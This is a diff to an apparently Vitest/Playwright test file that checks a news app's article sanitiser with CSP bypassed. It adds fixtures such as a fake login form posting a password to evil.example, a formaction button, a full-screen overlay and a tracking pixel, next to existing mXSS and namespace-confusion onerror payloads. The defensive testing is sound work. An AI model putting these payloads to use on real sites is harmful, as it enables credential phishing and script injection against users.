@@ -3,7 +3,7 @@ import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
 import { openDatabase, type Db } from '../server/src/core/database.ts';
 import { publishNews } from '../server/src/news/news.ts';
 import { seriousViolations } from './accessibility.ts';
-import { baseUrl, closeBrowser, openWithParams, phoneWithConsent } from './phone.ts';
+import { baseUrl, closeBrowser, launchBrowser, openWithParams, phoneScreen, phoneWithConsent } from './phone.ts';
 
 const outside = 'https://links.example';
 
@@ -140,12 +140,33 @@ const hostileBodies: ReadonlyArray<[string, string]> = [
   ['a style sheet for the whole app', `<style>body { display: none }</style><p>正文</p>`],
   ['markup hidden in an attribute for the parser to reopen', `<noscript><p title="</noscript><img src=x onerror=&quot;window.hit = 'mxss'&quot;>"></noscript>`],
   ['a namespace confusion', `<math><mi><mglyph><style><img src=x onerror="window.hit = 'math'"></style></mglyph></mi></math>`],
+  [
+    'a phishing form',
+    `<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="password" type="password"><button>登录</button></form>`,
+  ],
+  ['a button that submits elsewhere', `<button formaction="https://evil.example/steal">领取奖励</button>`],
+  ['a select and a text area', `<select name="bank"><option>工商银行</option></select><textarea name="card">卡号</textarea>`],
+  ['a style attribute that covers the app', `<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:99999">系统维护中</p>`],
+  ['a tracking picture over http', `<img src="http://tracker.example/pixel.gif?reader=1" width="1" height="1">`],
+  ['a picture of another site', `<img src="https://cdn.example/a.png" srcset="https://cdn.example/b.png 2x">`],
 ];
+const foreign = ['http://tracker.example', 'https://cdn.example', 'https://evil.example'];
 
 describe('article bodies', () => {
-  it.each(hostileBodies)('render %s inert', async (name, context) => {
+  // The phone packages show the app without this server's headers: the sanitiser alone must hold.
+  it.each(hostileBodies)('render %s inert, without the CSP too', async (name, context) => {
     const id = await publishNews(db, { type: 0, title: `恶意正文：${name}`, preview: name, context });
-    const phone = await phoneWithConsent();
+    const phone = { context: await (await launchBrowser()).newContext({ ...phoneScreen, baseURL: baseUrl(), bypassCSP: true }) } as {
+      context: BrowserContext;
+      page: Page;
+    };
+    await phone.context.addInitScript({ content: "localStorage.getItem('qmxpolicyAgree') ?? localStorage.setItem('qmxpolicyAgree', 'true');" });
+    const elsewhere: string[] = [];
+    await phone.context.route(/^https?:\/\/(tracker|cdn|evil)\.example\//, (route) => {
+      elsewhere.push(route.request().url());
+      return route.fulfill({ status: 204 });
+    });
+    phone.page = await phone.context.newPage();
     const { page } = phone;
     await openArticle(page, id);
     await page.waitForLoadState('networkidle');
@@ -158,13 +179,20 @@ describe('article bodies', () => {
     expect(page.url()).toMatch(/\/newDetail$/);
     expect(await page.locator('.article-title').isVisible()).toBe(true);
     const leftovers = await body(page).evaluate((root) => ({
-      elements: root.querySelectorAll('script, iframe, style, meta').length,
+      elements: root.querySelectorAll('script, iframe, style, meta, form, input, button, select, textarea').length,
       attributes: [...root.querySelectorAll('*')]
         .flatMap((el) => [...el.attributes])
-        .filter((a) => /^on/i.test(a.name) || /javascript:/i.test(a.value.replace(/\s/g, '')))
+        .filter((a) => /^on|^style$|^srcset$|action$/i.test(a.name) || /javascript:/i.test(a.value.replace(/\s/g, '')))
         .map((a) => a.name),
     }));
     expect(leftovers).toEqual({ elements: 0, attributes: [] });
+    expect(
+      await page.evaluate(
+        (hosts) => [...document.querySelectorAll('img')].map((img) => img.src).filter((src) => hosts.some((h) => src.startsWith(h))),
+        foreign,
+      ),
+    ).toEqual([]);
+    expect(elsewhere).toEqual([]);
     await phone.context.close();
   });
 });
